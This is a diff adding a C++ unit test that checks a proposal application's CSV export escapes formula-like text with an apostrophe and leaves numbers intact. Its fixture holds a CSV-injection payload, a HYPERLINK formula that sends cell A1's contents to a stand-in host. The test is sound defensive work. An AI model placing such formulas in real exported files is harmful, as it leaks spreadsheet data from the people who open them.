@@ -234,6 +234,24 @@ TEST_F(ColunasDaProposta, CsvKeepsACellForEveryElementOfABandAndAWrappedNameInOn
     EXPECT_TRUE(csv.contains(QStringLiteral("\r\nCorpo transparente Tinta azul\r\n")));
 }
 
+TEST_F(ColunasDaProposta, CsvWritesTextsThatWouldBeFormulasBehindAnApostropheAndNumbersAsTheyAre)
+{
+    QStringList linhas = LinhasComCamposVazios();
+    linhas.replaceInStrings(QStringLiteral("MATERIAL DE EXPEDIENTE"),
+                            QStringLiteral("=HYPERLINK(\"http://x/\"&A1;\"clique\")"));
+    ASSERT_TRUE(proposta.LerArquivoProposta(files.Write(QStringLiteral("formula.ovl"), linhas)));
+    proposta.mdProdutos.First();
+    proposta.mdProdutos.Edit();
+    proposta.mdProdutos.FieldByName(QStringLiteral("MARCA")).SetAsString(QStringLiteral("@Marca"));
+    proposta.mdProdutos.FieldByName(QStringLiteral("MODELO")).SetAsString(QStringLiteral("-1,5"));
+    proposta.mdProdutos.Post();
+    const QString csv = Cp1252::Decode(BidFiles::Read(Exportar("csv")));
+    EXPECT_TRUE(csv.contains(QStringLiteral(";\"'=HYPERLINK(\"\"http://x/\"\"&A1;\"\"clique\"\")\"\r\n")))
+        << csv.toStdString();
+    // A model that reads as a number stays one; the amounts are numbers too.
+    EXPECT_TRUE(csv.contains(QStringLiteral(";'@Marca;-1,5;0,85;425,00\r\n"))) << csv.toStdString();
+}
+
 // Rows as JSON lists of [column, text], every cell read as text.
 const char kLinhasXls[] =
     "import json, sys, xlrd\n"
